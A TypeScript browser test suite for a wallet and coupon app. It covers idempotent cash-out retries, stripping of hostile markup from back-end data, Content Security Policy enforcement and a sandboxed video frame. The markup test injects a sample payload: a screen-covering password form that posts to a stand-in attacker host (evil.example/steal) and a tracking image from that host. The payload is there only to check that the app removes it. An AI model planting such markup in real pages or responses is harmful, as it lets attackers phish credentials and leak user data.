/*
 * Checks that the app holds up when an answer is lost, when the back end sends unwanted markup,
 * and when outside content is embedded. The cash-out test records the key of each voucher request
 * and compares the wallet's history before and after. The other two block outside addresses and
 * collect content policy violations through `watchPolicy`, whose list lives in the current
 * document and is lost on a full page load. It is therefore installed before the steps that might
 * provoke a refusal and read at the end.
 */
import { afterAll, describe, expect, it } from 'vitest';
import type { Journey } from './harness';
import { closeBrowser, openJourney, signIn, visible } from './harness';

afterAll(closeBrowser);


async function tapPopup(j: Journey, text: string): Promise<void> {
  // Expects a single open popup; with two, the wait below would match more than one element and
  // fail.
  await j.page.locator('ion-alert').getByRole('button', { name: text }).click();
  await j.page.locator('ion-alert').waitFor({ state: 'detached' });
}

/** Only the sandbox on loopback: video players and other outside addresses stay unloaded. */
async function loopbackOnly(j: Journey): Promise<void> {
  await j.context.route('**/*', (route) => {
    const host = new URL(route.request().url()).hostname;
    return host === '127.0.0.1' || host === 'localhost' ? route.continue() : route.abort();
  });
}

/** Every `securitypolicyviolation` the page raises, as "directive blocked-address". */
async function watchPolicy(j: Journey): Promise<() => Promise<string[]>> {
  // `evaluate` adds the listener to the document that is open now, so refusals from before this
  // call are not in the list.
  await j.page.evaluate(() => {
    const seen: string[] = [];
    (window as unknown as { __refused: string[] }).__refused = seen;
    // An inline script that is refused gives `script-src-elem inline`, since `blockedURI` holds
    // the word `inline` when there is no address.
    document.addEventListener('securitypolicyviolation', (e) => seen.push(`${e.effectiveDirective} ${e.blockedURI}`));
  });
  // Returns a reader instead of the list, so each call fetches what has been collected up to that
  // moment.
  return () => j.page.evaluate(() => [...(window as unknown as { __refused: string[] }).__refused]);
}

describe('safety', () => {
  it('a cash-out whose answer is lost is checked in the wallet, offered again with the same key, and paid once', async () => {
    const j = await openJourney();
    const { page } = j;
    const keys: string[] = [];
    // Listens in the browser, so an attempt is recorded even when its connection drops. A missing
    // header is kept as an empty string, which then fails the checks on the keys instead of going
    // unnoticed.
    page.on('request', (r) => {
      if (r.url().endsWith('/api/voucher') && r.method() === 'POST') keys.push(r.headers()['idempotency-key'] ?? '');
    });
    await signIn(j);
    await page.getByRole('tab', { name: 'Wallet' }).click();
    // `count` does not wait, so without an entry on display it could take an unloaded history for
    // an empty one.
    await visible(j).locator('.history .entry').first().waitFor();
    // A function, so that the same count can be taken before the cash-out and polled after it.
    const topUps = () => visible(j).locator('.history .entry', { hasText: 'WiCode top-up' }).count();
    const before = await topUps();
    await visible(j).getByRole('button', { name: 'Cashout' }).click();
    await page.waitForURL('**/app/wallet/choose');
    await visible(j).getByRole('button', { name: /WiCode/ }).first().click();
    await page.waitForURL('**/app/wallet/cashout/*');

    // The request never reaches the back end: the connection drops, also on the browser's
    // own resending (it sends a POST again by itself when a kept-open connection closes on it).
    await j.fault({ path: '/voucher', drop: true, times: 10 });
    await visible(j).getByLabel('Cashout amount').fill('20');
    await visible(j).getByRole('button', { name: 'Cashout' }).click();
    await page.locator('ion-alert').getByText('OOPS!').waitFor();
    // Up to ten drops were ordered; any left over would also hit the second attempt.
    await j.clearFaults();
    await tapPopup(j, 'OK');
    // The wallet is asked; the payout is not there, so the member may send it again.
    await page.locator('ion-alert .alert-title', { hasText: 'Cashout not paid' }).waitFor({ timeout: 10000 });
    await j.a11y('cash-out not paid');
    expect(await visible(j).getByLabel('Cashout amount').inputValue()).toBe('20');
    await page.locator('ion-alert').getByRole('button', { name: 'Try again' }).click();
    await page.locator('ion-alert').getByText('Your WiCode has been topped up.', { exact: false }).waitFor();
    await tapPopup(j, 'View my WiCode');
    await page.waitForURL('**/app/wallet/faq');

    // At least the first attempt and the one from Try again; the exact number is left open.
    expect(keys.length).toBeGreaterThanOrEqual(2);
    // Checks the length and characters of a UUID: 32 hex digits and 4 hyphens make 36.
    expect(keys[0]).toMatch(/^[0-9a-f-]{36}$/);
    // One distinct value means that the retry reused the first key, which lets the back end
    // recognise the same payout.
    expect(new Set(keys).size).toBe(1);
    await page.getByRole('button', { name: 'Close' }).click();
    await page.waitForURL('**/app/wallet');
    // Two attempts may add just one entry: with 3 top-ups before, the count must settle at 4.
    await expect.poll(topUps).toBe(before + 1);
    await j.finish();
  });

  it('back-end markup keeps no style, form or field, and the page refuses scripts from anywhere but itself', async () => {
    const j = await openJourney();
    const { page } = j;
    await loopbackOnly(j);
    const refused = await watchPolicy(j);
    // The style would hide the bars, the form would lay a password field over the screen, and the
    // image would call an outside address. Only the closing words are meant to remain.
    const hostile =
      '<style>ion-tab-bar,ion-header{display:none}</style><form action="https://evil.example/steal"><input type="password" name="p" style="position:fixed;inset:0"><button>Log in</button></form>' +
      '<img src="https://evil.example/pixel.png">Encourage them to snap';
    // A route on the page is asked before those on the context, so this call is handled here and
    // not by `loopbackOnly`.
    await page.route('**/api/user/referralcode', async (route) => {
      // Fetches the real answer and swaps one field in it, so the status and the rest of the body
      // stay as the back end sent them.
      const res = await route.fetch();
      const body = await res.json();
      body.usedReferralCodes = [{ fullname: 'Mallory', didSnap: false, message: hostile }];
      await route.fulfill({ response: res, json: body });
    });
    await signIn(j);
    await page.getByRole('tab', { name: 'More' }).click();
    await page.getByText('Free Cash', { exact: true }).click();
    await page.waitForURL('**/app/account/cash');
    const message = visible(j).locator('.friend-message');
    await message.waitFor();
    expect(await message.locator('style, form, input, button, img').count()).toBe(0);
    expect(await message.locator('strong.highlight').textContent()).toBe('Encourage them to snap.');
    // Had the style in the message taken effect, the header would be gone.
    expect(await page.locator('ion-header').first().isVisible()).toBe(true);

    // The policy is in the page as the build wrote it, and it is enforced.
    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    // Scripts from the page's files, and the ones written into the page, each pinned by its hash.
    const scriptSrc = /(?:^|; )script-src ([^;]*)/.exec(policy ?? '')?.[1].split(' ');
    // Collected before the test adds its own script below, which would otherwise be hashed as one
    // of the page's.
    const written = await page.evaluate(async () => {
      const own = [...document.querySelectorAll('script:not([src])')].map((s) => s.textContent ?? '');
      // Builds a policy hash source: SHA-256 over the script's UTF-8 bytes, in base64. A single
      // changed character in a script gives another hash.
      const hash = async (code: string) => btoa(String.fromCharCode(...new Uint8Array(await crypto.subtle.digest('SHA-256', new TextEncoder().encode(code)))));
      return Promise.all(own.map(async (code) => `'sha256-${await hash(code)}'`));
    });
    // Without an inline script, the comparison below would no longer test the hashes.
    expect(written.length).toBeGreaterThan(0);
    // Order and number both count: two inline scripts must give exactly three sources, and any
    // extra host or keyword fails.
    expect(scriptSrc).toEqual(["'self'", ...written]);
    expect(policy).toMatch(/(^|; )object-src 'none'(;|$)/);
    expect(policy).toMatch(/(^|; )base-uri 'none'(;|$)/);
    const ran = await page.evaluate(async () => {
      const inline = document.createElement('script');
      inline.textContent = 'window.__ran = true';
      document.head.append(inline);
      // Violation events arrive a little after the refusal, so the pause gives them time to reach
      // the list.
      await new Promise((r) => setTimeout(r, 100));
      return (window as unknown as { __ran?: boolean }).__ran === true;
    });
    expect(ran).toBe(false);
    // The served header and the page's meta tag carry the same policy, and each reports the refusal.
    const seen = await refused();
    expect(seen.length).toBeGreaterThan(0);
    // Compared as sets because the same refusal can be reported more than once.
    expect(new Set(seen)).toEqual(new Set(['script-src-elem inline']));
    // Drop the one refusal provoked here; every journey fails on any other.
    j.consoleLines.splice(0, j.consoleLines.length, ...j.consoleLines.filter((l) => !/inline script/i.test(l)));
    await j.finish();
  });

  it('the offer video plays in a sandboxed frame of a known video host, with nothing refused on the way', async () => {
    const j = await openJourney();
    const { page } = j;
    await loopbackOnly(j);
    const refused = await watchPolicy(j);
    await signIn(j);
    await page.locator('.grid-block .offer-tile', { hasText: 'Rooiberg Rooibos Tea 80 Teabags' }).locator('.offer-picture, img').first().click();
    await page.waitForURL('**/app/coupons/501');
    const frame = visible(j).locator('iframe#videoFrame');
    // Waits for `attached` only, because the player's content is blocked here and just the frame's
    // attributes matter.
    await frame.waitFor({ state: 'attached' });
    // Compared in full, so any further permission, such as navigating the top window, would fail
    // the test.
    expect(await frame.getAttribute('sandbox')).toBe('allow-scripts allow-same-origin allow-presentation');
    expect(new URL((await frame.getAttribute('src'))!).host).toBe('www.youtube.com');
    await j.a11y('offer detail with video');
    // A request aborted by `loopbackOnly` is not a policy violation, so an empty list means that
    // the policy itself allowed the frame.
    expect(await refused()).toEqual([]);
    await j.finish();
  });
});
